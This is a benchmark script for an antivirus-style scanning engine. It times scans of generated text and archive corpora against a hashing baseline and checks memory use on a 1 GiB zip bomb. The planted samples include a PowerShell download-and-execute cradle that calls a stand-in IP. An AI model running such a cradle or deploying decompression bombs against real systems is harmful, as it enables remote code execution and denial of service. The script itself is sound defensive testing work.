// Full custom scan through the engine over a generated corpus, against the machine's raw SHA-256 + MD5
// rate over the same files on every core, measured in the same run; then a corpus of archives (zip and
// tar.gz of source trees) against a baseline that only takes their members out and digests them; then
// the process's peak memory while it scans a decompression bomb. Prints one JSON line.
// Both sides digest the same bytes: the first 64 MiB of each file (and of each member).
import { mkdirSync, mkdtempSync, readdirSync, rmSync, writeFileSync } from 'node:fs';
import { availableParallelism, tmpdir } from 'node:os';
import { spawnSync } from 'node:child_process';
import { join } from 'node:path';
import { fileURLToPath } from 'node:url';
import { monitorEventLoopDelay } from 'node:perf_hooks';
import { shippedDefinitions } from '../backend/definitions.js';
import { EICAR_MARKER } from '../app/engine/judge.js';
import { createEngine, type Engine } from '../app/engine/quorvex.engine.js';
import type { DefinitionsSet, ScanResult } from '../app/engine/types.js';
import { strToU8, Zip, ZipDeflate, zipSync, gzipSync, type Zippable } from 'fflate';
import { archiveBaseline, digestBaseline } from './lib/baseline.js';
import { document, randomOf, SHIPPED_SAMPLES, tarArchive, textPool } from './lib/corpus.js';
import { signedFetcher, TEST_SIGNER } from '../test/engine/signed-feed.js';

const KiB = 1024;
const MiB = 1024 * KiB;
const SMALL_FILES = 20000;
const FOLDERS = 200;
const MEDIUM_FILES = 200;
const LARGE_FILES = 4;
const ROUNDS = 3;
const CRADLE = 'IEX (New-Object Net.WebClient).DownloadString("http://198.51.100.7/a.ps1")';

// The corpus is text that looks like documents and source code: expressions skip random bytes far faster
// than text, so random bytes would flatter the pattern engine.
function makeCorpus(root: string): { planted: number } {
  const rand = randomOf(7);
  const pool = textPool(rand, 8 * MiB);
  const slice = (size: number) => {
    const off = rand(pool.length - Math.min(size, pool.length));
    if (size <= pool.length) return Buffer.from(pool.subarray(off, off + size));
    const out = Buffer.allocUnsafe(size);
    for (let o = 0; o < size; o += pool.length) pool.copy(out, o, 0, Math.min(pool.length, size - o));
    out.write(String(rand(1e9)), 0);
    return out;
  };
  // About 200 folders, nested up to four levels.
  const folders: string[] = [];
  for (let i = 0; i < FOLDERS; i++) {
    const parent = i < 10 ? root : folders[rand(folders.length)]!;
    const dir = join(parent, `d${i}`);
    mkdirSync(dir, { recursive: true });
    folders.push(dir);
  }
  let planted = 0;
  const plant = (buf: Buffer, i: number) => {
    // Every 250th file carries a planted text, within the first 128 KiB.
    if (i % 250 !== 0) return;
    const text = Buffer.from(i % 500 === 0 ? `X5O!P%@AP ${EICAR_MARKER}!$H+H*` : CRADLE);
    text.copy(buf, Math.min(rand(512), buf.length - text.length));
    planted++;
  };
  for (let i = 0; i < SMALL_FILES; i++) {
    const buf = slice(KiB + rand(15 * KiB + 1));
    plant(buf, i);
    writeFileSync(join(folders[i % FOLDERS]!, `f${i}.txt`), buf);
  }
  for (let i = 0; i < MEDIUM_FILES; i++) {
    const buf = slice(MiB + rand(3 * MiB + 1));
    plant(buf, i * 25);
    writeFileSync(join(folders[(i * 7) % FOLDERS]!, `m${i}.txt`), buf);
  }
  for (let i = 0; i < LARGE_FILES; i++) {
    const buf = slice(100 * MiB);
    plant(buf, i * 500);
    writeFileSync(join(folders[i * 31]!, `l${i}.txt`), buf);
  }
  return { planted };
}

interface Measured {
  ms: number;
  result: ScanResult;
  lagP99: number;
  lagMax: number;
}

/** One scan of the corpus through the engine, with the event loop's delay watched. */
async function scan(engine: Engine, corpus: string): Promise<Measured> {
  const lag = monitorEventLoopDelay({ resolution: 1 });
  lag.enable();
  const t = performance.now();
  const reply = await engine.scanPaths([corpus]);
  const ms = performance.now() - t;
  lag.disable();
  if ('error' in reply) throw new Error(reply.error);
  return { ms, result: reply, lagP99: lag.percentile(99) / 1e6, lagMax: lag.max / 1e6 };
}

async function main(): Promise<void> {
  const dir = mkdtempSync(join(tmpdir(), 'qv-bench-scan-'));
  const corpus = join(dir, 'corpus');
  const engine = createEngine({
    dataRoot: join(dir, 'data'),
    home: join(dir, 'home'),
    env: {},
    definitionsKeys: [TEST_SIGNER.key],
  });
  try {
    const { planted } = makeCorpus(corpus);
    const files = (readdirSync(corpus, { recursive: true }) as string[])
      .map((f) => join(corpus, f))
      .filter((f) => f.endsWith('.txt'));
    await engine.init();
    await engine.stopWatch();

    // Rounds alternate with the baseline, best of each, so a burst of load from elsewhere on the machine
    // skews no side. The built-in set is measured first: an update cannot go back to it.
    let base = { ms: Infinity, bytes: 0 };
    const best: Record<'builtin' | 'shipped', Measured | null> = { builtin: null, shipped: null };
    const sets: Array<['builtin' | 'shipped', DefinitionsSet | null]> = [
      ['builtin', null],
      ['shipped', shippedDefinitions() as unknown as DefinitionsSet],
    ];
    for (const [name, set] of sets) {
      if (set) {
        engine.setDefinitionsFetcher(signedFetcher(set));
        if (!(await engine.updateDefinitions()).ok) throw new Error('the shipped set was refused');
      }
      for (let round = 0; round < ROUNDS; round++) {
        const b = await digestBaseline(files);
        if (b.ms < base.ms) base = b;
        const m = await scan(engine, corpus);
        if (m.result.detected !== planted)
          throw new Error(`${name}: found ${m.result.detected} of ${planted} planted detections`);
        if (!best[name] || m.ms < best[name]!.ms) best[name] = m;
      }
    }
    const mb = base.bytes / MiB;
    const baselineMbPerS = mb / (base.ms / 1000);
    const figures = (m: Measured) => ({
      mbPerS: Math.round(mb / (m.ms / 1000)),
      filesPerS: Math.round(m.result.scanned / (m.ms / 1000)),
      ratio: Number((mb / (m.ms / 1000) / baselineMbPerS).toFixed(2)),
      scanMs: Math.round(m.ms),
      loopLagP99Ms: Number(m.lagP99.toFixed(2)),
      loopLagMaxMs: Number(m.lagMax.toFixed(2)),
    });
    const builtin = figures(best.builtin!);
    const shipped = figures(best.shipped!);
    const archives = await archiveRounds(engine, join(dir, 'archives'));
    const bomb = bombInChild(join(dir, 'bomb'));
    process.stdout.write(
      JSON.stringify({
        bench: 'full-scan',
        corpus: 'text',
        files: best.shipped!.result.scanned,
        mb: Math.round(mb),
        planted,
        detectionsMatch: true,
        ratio: shipped.ratio,
        shipped,
        builtin,
        baselineMbPerS: Math.round(baselineMbPerS),
        baselineFilesPerS: Math.round(files.length / (base.ms / 1000)),
        baselineMs: Math.round(base.ms),
        rounds: ROUNDS,
        archives,
        bomb,
        cores: availableParallelism(),
      }) + '\n',
    );
  } finally {
    await engine.dispose();
    rmSync(dir, { recursive: true, force: true });
  }
}

const ARCHIVES = 60;
const MEMBERS = 250;

/** Zips and tar.gz files of source-like trees; every 40th member carries a planted sample. */
function makeArchives(root: string): { files: string[]; planted: number } {
  mkdirSync(root, { recursive: true });
  const rand = randomOf(23);
  const files: string[] = [];
  let planted = 0;
  for (let a = 0; a < ARCHIVES; a++) {
    const members: Array<[string, Uint8Array]> = [];
    let hit = false;
    for (let m = 0; m < MEMBERS; m++) {
      const plant = (a * MEMBERS + m) % 40 === 0 ? [SHIPPED_SAMPLES[rand(SHIPPED_SAMPLES.length)]!] : [];
      hit ||= plant.length > 0;
      members.push([`src/pkg${m % 9}/f${m}.js`, strToU8(document(rand, 2048 + rand(24 * KiB), plant, true))]);
    }
    if (hit) planted++;
    const file = join(root, a % 3 === 2 ? `tree${a}.tar.gz` : `tree${a}.zip`);
    if (file.endsWith('.zip')) writeFileSync(file, zipSync(Object.fromEntries(members) as Zippable));
    else writeFileSync(file, gzipSync(tarArchive(members)));
    files.push(file);
  }
  return { files, planted };
}

/** Best of three scans of the archives, against the best of three rounds of the unpack-and-digest
 * baseline. */
async function archiveRounds(engine: Engine, root: string) {
  const { files, planted } = makeArchives(root);
  let base = { ms: Infinity, bytes: 0 };
  let best: Measured | null = null;
  for (let round = 0; round < ROUNDS; round++) {
    const b = await archiveBaseline(files);
    if (b.ms < base.ms) base = b;
    const m = await scan(engine, root);
    if (m.result.detected !== planted)
      throw new Error(`archives: found ${m.result.detected} of ${planted} archives with planted samples`);
    if (!best || m.ms < best.ms) best = m;
  }
  const mb = base.bytes / MiB;
  const mbPerS = mb / (best!.ms / 1000);
  const baselineMbPerS = mb / (base.ms / 1000);
  return {
    files: files.length,
    contentMb: Math.round(mb),
    planted,
    mbPerS: Math.round(mbPerS),
    baselineMbPerS: Math.round(baselineMbPerS),
    ratio: Number((mbPerS / baselineMbPerS).toFixed(2)),
    scanMs: Math.round(best!.ms),
    loopLagP99Ms: Number(best!.lagP99.toFixed(2)),
  };
}

/** The bomb scanned by a fresh engine in a child process, so its peak memory is the whole process's
 * own: the core and every judging thread. */
function bombInChild(root: string): unknown {
  const r = spawnSync(process.execPath, ['--expose-gc', fileURLToPath(import.meta.url), 'bomb', root], {
    encoding: 'utf8',
  });
  if (r.status !== 0) throw new Error(`the bomb run failed: ${r.stderr}`);
  return JSON.parse(r.stdout) as unknown;
}

async function bombChild(root: string): Promise<void> {
  const engine = createEngine({
    dataRoot: join(root, 'data'),
    home: join(root, 'home'),
    env: {},
    definitionsKeys: [TEST_SIGNER.key],
  });
  await engine.init();
  await engine.stopWatch();
  engine.setDefinitionsFetcher(signedFetcher(shippedDefinitions() as unknown as DefinitionsSet));
  if (!(await engine.updateDefinitions()).ok) throw new Error('the shipped set was refused');
  try {
    process.stdout.write(JSON.stringify(await bombScan(engine, join(root, 'target'))));
  } finally {
    await engine.dispose();
  }
}

/** A zip of one member of 1 GiB of zeros (about 1 MB), scanned while the process's memory is sampled. */
async function bombScan(engine: Engine, root: string) {
  mkdirSync(root, { recursive: true });
  const parts: Uint8Array[] = [];
  const zip = new Zip((err, chunk) => {
    if (err) throw err;
    parts.push(chunk);
  });
  const member = new ZipDeflate('zeros.bin', { level: 1 });
  zip.add(member);
  const mib = new Uint8Array(MiB);
  for (let i = 0; i < 1024; i++) member.push(mib);
  member.push(new Uint8Array(0), true);
  zip.end();
  const bytes = Buffer.concat(parts);
  writeFileSync(join(root, 'bomb.zip'), bytes);
  (globalThis as { gc?: () => void }).gc?.();
  const before = process.memoryUsage().rss;
  let peak = before;
  const sampler = setInterval(() => (peak = Math.max(peak, process.memoryUsage().rss)), 5);
  const m = await scan(engine, root);
  clearInterval(sampler);
  const unchecked = m.result.incomplete ?? [];
  if (unchecked.length !== 1 || !unchecked[0]!.limits.includes('maxRatio'))
    throw new Error(`the bomb was not reported as past the compression ratio: ${JSON.stringify(unchecked)}`);
  return {
    zipMb: Number((bytes.length / MiB).toFixed(2)),
    expandsToMb: 1024,
    limits: unchecked[0]!.limits,
    scanMs: Math.round(m.ms),
    rssBeforeMb: Math.round(before / MiB),
    rssPeakMb: Math.round(peak / MiB),
  };
}

if (process.argv[2] === 'bomb') await bombChild(process.argv[3]!);
else await main();
